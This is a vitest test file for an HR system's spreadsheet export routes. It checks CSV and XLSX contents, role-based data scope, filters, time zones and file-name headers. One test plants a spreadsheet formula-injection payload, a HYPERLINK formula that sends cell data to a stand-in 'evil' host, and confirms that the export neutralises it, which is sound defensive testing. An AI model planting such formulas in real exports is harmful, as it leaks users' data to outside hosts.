// The export routes: each file holds what the list shows under the same filters and the
// viewer's data scope, in typed cells, under a Chinese file name.
import ExcelJS from "exceljs";
import { afterAll, beforeAll, describe, expect, it } from "vitest";
import { createTestApp, type TestApp } from "../testing/test-app.js";
import { contentDisposition } from "./file-answer.js";
import { csvRows, parseCsv } from "../sheets/csv-read.js";

/**
 * One server and one database serve every suite here, so a write stays visible to the tests after
 * it. The formula test changes employee QH00001 and doesn't restore it.
 */
let t: TestApp;

beforeAll(async () => {
  t = await createTestApp();
});
afterAll(async () => {
  await t.close();
});

/**
 * Takes the raw bytes of the answer, since an .xlsx is a zip archive that decoding to a string
 * would corrupt. Only the first worksheet is returned.
 */
async function sheetOf(body: Buffer): Promise<ExcelJS.Worksheet> {
  const wb = new ExcelJS.Workbook();
  await wb.xlsx.load(body as unknown as ExcelJS.Buffer);
  return wb.worksheets[0];
}

/**
 * Asks for a single row because `total` counts every match, not just the page. A url that already
 * has a query gets `&size=1`, a bare one `?size=1`. The status check makes a refusal fail here
 * rather than as a comparison with undefined.
 */
const listTotal = async (user: string, url: string): Promise<number> => {
  const res = await t.as(user, { method: "GET", url: `${url}${url.includes("?") ? "&" : "?"}size=1` });
  expect(res.statusCode).toBe(200);
  return res.json().total;
};

describe("GET /api/export/employees", () => {
  it("answers an .xlsx with typed cells under the Chinese file name", async () => {
    const res = await t.as("admin", { method: "GET", url: "/api/export/employees?format=xlsx&sort=empNo&order=asc" });
    expect(res.statusCode).toBe(200);
    expect(res.headers["content-type"]).toBe("application/vnd.openxmlformats-officedocument.spreadsheetml.sheet");
    expect(res.headers["content-disposition"]).toBe(
      `attachment; filename="employees-2026-12-16.xlsx"; filename*=UTF-8''${encodeURIComponent("员工名录-2026-12-16.xlsx")}`,
    );
    const sheet = await sheetOf(res.rawPayload);
    expect(sheet.name).toBe("员工名录");
    const header = (sheet.getRow(1).values as unknown[]).slice(1);
    expect(header).toEqual(["工号", "姓名", "性别", "部门", "岗位", "职级", "状态", "入职日期", "手机", "邮箱", "基本工资", "用工类型", "学历", "参加工作日期"]);
    expect(sheet.actualRowCount - 1).toBe(await listTotal("admin", "/api/employees"));

    const first = await t.ctx.db.selectFrom("employees").selectAll().orderBy("empNo").executeTakeFirstOrThrow();
    const row = sheet.getRow(2);
    const cell = (name: string) => row.getCell(header.indexOf(name) + 1).value;
    expect(cell("工号")).toBe(first.empNo);
    expect(cell("姓名")).toBe(first.name);
    expect(cell("入职日期")).toEqual(new Date(`${first.hireDate}T00:00:00Z`));
    expect(cell("手机")).toBe(first.phone);
    expect(typeof cell("手机")).toBe("string");
    expect(cell("基本工资")).toBe(first.baseSalary);
    const dept = await t.ctx.db.selectFrom("departments").select("name").where("id", "=", first.deptId).executeTakeFirstOrThrow();
    expect(cell("部门")).toBe(dept.name);
  });

  it("applies the list's filters to a CSV", async () => {
    const res = await t.as("admin", { method: "GET", url: `/api/export/employees?format=csv&status=${encodeURIComponent("已离职")}` });
    expect(res.statusCode).toBe(200);
    expect(res.headers["content-type"]).toBe("text/csv; charset=utf-8");
    expect(res.body.startsWith("\uFEFF工号,姓名")).toBe(true);
    const rows = csvRows(res.body).slice(1);
    expect(rows.length).toBe(await listTotal("admin", `/api/employees?status=${encodeURIComponent("已离职")}`));
    // Without this, a filter matching nobody would satisfy the count check with 0 equal to 0.
    expect(rows.length).toBeGreaterThan(0);
    // Cell 6 is 状态, the seventh heading of the list checked in the .xlsx test.
    expect(new Set(rows.map((r) => r.cells[6]))).toEqual(new Set(["已离职"]));
  });

  // Each query has exactly one fault, so the 400 can be put down to it. `format` is left out of
  // the last two, which is allowed because it defaults to xlsx.
  it.each<[string, string]>([
    ["format", "format=pdf"],
    ["unknown filter", "salary=1"],
    ["sort field", "sort=idCard"],
  ])("refuses a bad %s", async (_name, query) => {
    const res = await t.as("admin", { method: "GET", url: `/api/export/employees?${query}` });
    expect(res.statusCode).toBe(400);
  });
});

describe("every export keeps to the viewer's list", () => {
  // Each export against the list it mirrors: the same number of rows for every demo account,
  // or the same refusal.
  const CASES: [string, string][] = [
    ["/api/export/employees", "/api/employees"],
    ["/api/export/contracts", "/api/contracts"],
    ["/api/export/attendance", "/api/attendance"],
    ["/api/export/leaves", "/api/leaves"],
    ["/api/export/audits", "/api/audits"],
  ];
  for (const user of ["admin", "hr", "manager", "staff"]) {
    it.each(CASES)(`${user}: %s has the rows of %s`, async (exportUrl, listUrl) => {
      const list = await t.as(user, { method: "GET", url: `${listUrl}?size=1` });
      const res = await t.as(user, { method: "GET", url: `${exportUrl}?format=csv` });
      expect(res.statusCode).toBe(list.statusCode);
      // The change log's file ends with a row naming the chain's head.
      const extra = exportUrl === "/api/export/audits" ? 1 : 0;
      if (list.statusCode === 200) expect(csvRows(res.body).length - 1 - extra).toBe(list.json().total);
    });
  }

  // Injects straight into the app instead of through `t.as`, so no user is attached to the
  // request.
  it("answers 401 without a login", async () => {
    const res = await t.app.inject({ method: "GET", url: "/api/export/employees" });
    expect(res.statusCode).toBe(401);
  });
});

describe("the other exports", () => {
  it("searches contracts by the employee's name, as the ledger does", async () => {
    // There is no ordering, so which contract comes back is left to the database. The checks below
    // therefore rely only on the name and number read here.
    const contract = await t.ctx.db.selectFrom("contracts").innerJoin("employees", "employees.id", "contracts.employeeId").select(["employees.name", "contracts.no"]).executeTakeFirstOrThrow();
    const res = await t.as("admin", { method: "GET", url: `/api/export/contracts?format=xlsx&q=${encodeURIComponent(contract.name)}` });
    const sheet = await sheetOf(res.rawPayload);
    // The second argument of getRows is a number of rows, not the last row: with 4 rows in the
    // sheet it reads 3, starting at row 2.
    const rows = sheet.getRows(2, sheet.actualRowCount - 1) ?? [];
    // `every` is true for an empty array, so the next check proves something only once rows are
    // known to exist.
    expect(rows.length).toBeGreaterThan(0);
    expect(rows.every((r) => String(r.getCell(1).value).includes(contract.name))).toBe(true);
    expect(rows.map((r) => r.getCell(4).value)).toContain(contract.no);
    expect(typeof rows[0].getCell(10).value).toBe("number");
  });

  it("writes the attendance columns the clock import reads", async () => {
    const res = await t.as("hr", { method: "GET", url: "/api/export/attendance?format=csv&dateFrom=2026-12-01&dateTo=2026-12-15" });
    const [header, ...rows] = csvRows(res.body);
    expect(header.cells.slice(0, 6)).toEqual(["工号", "姓名", "部门", "日期", "上班打卡", "下班打卡"]);
    expect(rows.length).toBeGreaterThan(0);
    // Dates written as YYYY-MM-DD sort the same as text and as days, so string comparison works.
    // Both bounds are inclusive, and each row needs an employee number.
    expect(rows.every((r) => r.cells[3] >= "2026-12-01" && r.cells[3] <= "2026-12-15" && r.cells[0] !== "")).toBe(true);
  });

  it("exports the department stocktake of the report center", async () => {
    const report = (await t.as("manager", { method: "GET", url: "/api/reports" })).json();
    const res = await t.as("manager", { method: "GET", url: "/api/export/departments?format=xlsx" });
    expect(res.statusCode).toBe(200);
    expect(res.headers["content-disposition"]).toContain(encodeURIComponent("部门人力盘点"));
    const sheet = await sheetOf(res.rawPayload);
    const names = (sheet.getColumn(1).values as unknown[]).slice(2);
    expect(names).toEqual(report.deptStats.map((d: { name: string }) => d.name));
    // Raw numbers, in the workbook and in the CSV: 43500, not 43500.00.
    expect(sheet.getRow(2).getCell(5).numFmt).toBe("0.##");
    const csv = await t.as("manager", { method: "GET", url: "/api/export/departments?format=csv" });
    const [head, ...rows] = csvRows(csv.body);
    expect(head.cells).toEqual(["部门", "在职人数", "编制", "编制达成率(%)", "平均月薪", "月度固定成本"]);
    expect(rows.map((r) => r.cells.slice(4))).toEqual(report.deptStats.map((d: { avgSalary: number; cost: number }) => [String(d.avgSalary), String(d.cost)]));
  });
});

describe("moments in the files", () => {
  it("write a leave's 提交时间 on the company's clock, as a date-time cell in XLSX", async () => {
    const leave = await t.ctx.db.selectFrom("leaves").select(["id", "employeeId"]).executeTakeFirstOrThrow();
    // 23:30 UTC on 31 December is 07:30 on 1 January in Shanghai.
    await t.ctx.db.updateTable("leaves").set({ createdAt: "2026-12-31T23:30:05.000Z" }).where("id", "=", leave.id).execute();
    const xlsx = await t.as("admin", { method: "GET", url: `/api/export/leaves?format=xlsx&employeeId=${leave.employeeId}` });
    expect(xlsx.statusCode, xlsx.body).toBe(200);
    const sheet = await sheetOf(xlsx.rawPayload);
    const header = (sheet.getRow(1).values as unknown[]).slice(1);
    const column = header.indexOf("提交时间") + 1;
    const cells = (sheet.getColumn(column).values as unknown[]).slice(2);
    expect(cells).toContainEqual(new Date(Date.UTC(2027, 0, 1, 7, 30, 5)));
    expect(sheet.getRow(2).getCell(column).numFmt).toBe("yyyy-mm-dd hh:mm:ss");
    const csv = await t.as("admin", { method: "GET", url: `/api/export/leaves?format=csv&employeeId=${leave.employeeId}` });
    expect(csv.body).toContain(",2027-01-01 07:30:05");
  });
});

describe("cells that would run as formulas", () => {
  it("are guarded in CSV and written as string cells in XLSX, and negative money stays a number", async () => {
    const formula = '=HYPERLINK("http://evil/?"&A1,"x")';
    await t.ctx.db.updateTable("employees").set({ name: formula, phone: "+8613800000000", baseSalary: -500 }).where("empNo", "=", "QH00001").execute();
    const csv = await t.as("admin", { method: "GET", url: "/api/export/employees?format=csv&q=QH00001" });
    // As written in the file: the apostrophe is there, and a reader of the system's own file
    // takes it off again.
    const [, written] = parseCsv(csv.body.replace(/^\uFEFF/, "")).records;
    expect(written.slice(0, 2)).toEqual(["QH00001", `'${formula}`]);
    expect(written[8]).toBe("'+8613800000000");
    expect(written[10]).toBe("-500.00");
    expect(csvRows(csv.body)[1].cells.slice(0, 2)).toEqual(["QH00001", formula]);
    const xlsx = await t.as("admin", { method: "GET", url: "/api/export/employees?format=xlsx&q=QH00001" });
    const cells = (await sheetOf(xlsx.rawPayload)).getRow(2);
    // A string cell is text to Excel and WPS whatever it starts with: no apostrophe to strip.
    expect(cells.getCell(2).value).toBe(formula);
    expect(cells.getCell(2).type).toBe(ExcelJS.ValueType.String);
    expect(cells.getCell(11).value).toBe(-500);
  });
});

describe("contentDisposition", () => {
  // The second case covers both escapes: ' ( ) * become %27 %28 %29 %2A in the UTF-8 name, while
  // the quote and the backslash of the ASCII name each become an underscore.
  it.each<[string, string, string]>([
    ["员工名录-2026-12-16.xlsx", "employees.xlsx", `attachment; filename="employees.xlsx"; filename*=UTF-8''%E5%91%98%E5%B7%A5%E5%90%8D%E5%BD%95-2026-12-16.xlsx`],
    ["it's (1)*.csv", 'a"b\\c.csv', `attachment; filename="a_b_c.csv"; filename*=UTF-8''it%27s%20%281%29%2A.csv`],
  ])("%s", (name, ascii, header) => {
    expect(contentDisposition(name, ascii)).toBe(header);
  });
});
